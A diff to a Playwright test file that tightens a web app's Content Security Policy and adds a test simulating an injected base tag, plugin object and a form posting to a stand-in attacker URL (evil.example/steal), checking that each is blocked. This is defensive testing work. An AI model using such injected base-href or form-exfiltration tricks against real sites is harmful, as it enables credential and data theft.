@@ -3,7 +3,8 @@ import { Page } from '@playwright/test';
 import { DEMO_USER, expect, onScreen, test } from './fixtures';
 import { openSignIn, signInWith } from './steps';
 
-const POLICY = "default-src 'self'; img-src 'self' data: https:; style-src 'self' 'unsafe-inline'; script-src 'self'";
+const POLICY =
+  "default-src 'self'; img-src 'self' data: https:; style-src 'self' 'unsafe-inline'; script-src 'self'; base-uri 'self'; object-src 'none'; form-action 'self'";
 
 /**
  * Collects every policy violation the page reports, across reloads: the browser's event and
@@ -40,6 +41,47 @@ test.describe('content security policy', () => {
     await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', POLICY);
     // No inline script or handler is left for the policy to refuse.
     expect(await page.locator('script:not([src]), [onload], [onerror], [onclick]').count()).toBe(0);
+  });
+
+  test('a planted base address, plugin content and a form sent elsewhere are refused', async ({
+    page,
+    context,
+    expectConsoleErrors,
+  }) => {
+    expectConsoleErrors(/Content Security Policy/);
+    const outside: string[] = [];
+    await context.route('https://evil.example/**', (route) => {
+      outside.push(route.request().url());
+      return route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' });
+    });
+    const violations = await watchViolations(page);
+    await page.goto('/login');
+    await onScreen(page, 'app-login');
+
+    await page.evaluate(() => {
+      const base = document.createElement('base');
+      base.href = 'https://evil.example/';
+      document.head.prepend(base);
+      const plugin = document.createElement('object');
+      plugin.data = '/assets/images/logo-mark.svg';
+      document.body.append(plugin);
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = 'https://evil.example/steal';
+      document.body.append(form);
+      form.submit();
+    });
+
+    // The header and the meta tag each enforce the policy, so each refusal is reported twice.
+    const refused = () => [...new Set(violations.map((text) => /^(\S+) blocked/.exec(text)?.[1]).filter(Boolean))];
+    await expect.poll(() => refused().sort()).toEqual(['base-uri', 'form-action', 'object-src']);
+    expect(await page.evaluate(() => new URL(document.baseURI).origin)).toBe(new URL(page.url()).origin);
+    // Read in the page: the refused form leaves Playwright waiting for a navigation that never ends.
+    expect(await page.evaluate(() => [location.pathname, document.querySelectorAll('app-login').length])).toEqual([
+      '/login',
+      1,
+    ]);
+    expect(outside).toEqual([]);
   });
 
   test('sign-in and the home screen run under the policy without a violation, with the global styles applied', async ({
